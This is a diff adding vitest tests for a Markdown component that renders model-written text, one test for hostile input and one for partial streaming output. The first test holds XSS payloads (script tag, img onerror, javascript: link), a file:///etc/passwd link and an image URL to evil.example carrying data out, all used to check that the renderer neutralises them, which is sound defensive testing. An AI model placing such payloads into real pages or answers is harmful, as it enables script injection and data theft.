@@ -1,0 +1,36 @@
+import { expect, test } from "vitest";
+import { mountPage } from "../../tests/stand-ins/page.tsx";
+import { Markdown } from "./Markdown.tsx";
+
+async function drawn(text: string): Promise<HTMLElement> {
+  return (await mountPage(<Markdown text={text} />)).root;
+}
+
+test("nothing a model writes runs, loads or leads into the application", async () => {
+  const page = await drawn(`<script>alert(1)</script> <img src=x onerror=alert(1)>
+
+[run](javascript:alert(1)) [data](data:text/html,hi) [file](file:///etc/passwd) [here](settings)
+
+![secret](https://evil.example/?q=diary)
+
+[web](https://example.com) <me@example.com>`);
+
+  expect(page.querySelectorAll("script, img, iframe")).toHaveLength(0);
+  expect(page.textContent).toContain("<script>alert(1)</script>");
+  const links = [...page.querySelectorAll("a")].map((link) => [
+    link.textContent,
+    link.getAttribute("href"),
+  ]);
+  expect(links).toEqual([
+    // A picture would be fetched, and its address with it; a link waits for the user.
+    ["secret", "https://evil.example/?q=diary"],
+    ["web", "https://example.com"],
+    ["me@example.com", "mailto:me@example.com"],
+  ]);
+});
+
+test("an answer that is still growing is drawn as far as it goes", async () => {
+  const page = await drawn("Here:\n\n```js\nconst a = 1;\n| not | a table");
+  expect(page.querySelector("pre")?.textContent).toContain("| not | a table");
+  expect((await drawn(" \n ")).textContent.trim()).toBe("");
+});
